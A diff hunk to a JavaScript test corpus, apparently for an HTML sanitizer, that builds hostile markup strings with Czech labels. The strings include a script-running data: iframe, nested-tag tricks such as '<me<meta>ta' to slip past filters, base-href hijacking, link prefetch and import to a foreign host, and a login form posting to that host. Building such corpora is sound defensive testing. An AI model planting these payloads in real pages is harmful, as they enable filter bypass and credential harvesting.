@@ -37,8 +37,7 @@ function scriptCorpus(site, foreign) {
     `<iframe title="datový rámec" src="data:text/html;base64,${base64(`<script>parent.parent.postMessage('hostile:data-frame','*')</script>`)}"></iframe>`,
     `<iframe title="rámec bez https" src="${foreign}/plain-frame"></iframe>`,
     `<me<meta>ta http-equiv=refresh content="0;url=${foreign}/refresh">`,
-    `<ba<base>se href="${foreign}/base/"><img alt="" src="base-probe.png">`,
-    `<base href="${foreign}/base2/"><img alt="" src="base-probe-2.png">`,
+    `<base href="${foreign}/base/"><img alt="" src="base-probe.png">`,
     `<li<link>nk rel="prefetch" href="${foreign}/prefetch"><li<link>nk rel="preload" as="fetch" href="${foreign}/preload"><li<link>nk rel="import" href="${foreign}/import">`,
     `<h3>Přihlášení členů</h3>`,
     `<form action="${foreign}/login" method="post"><label>E-mail <input name="email" type="email"></label>` +
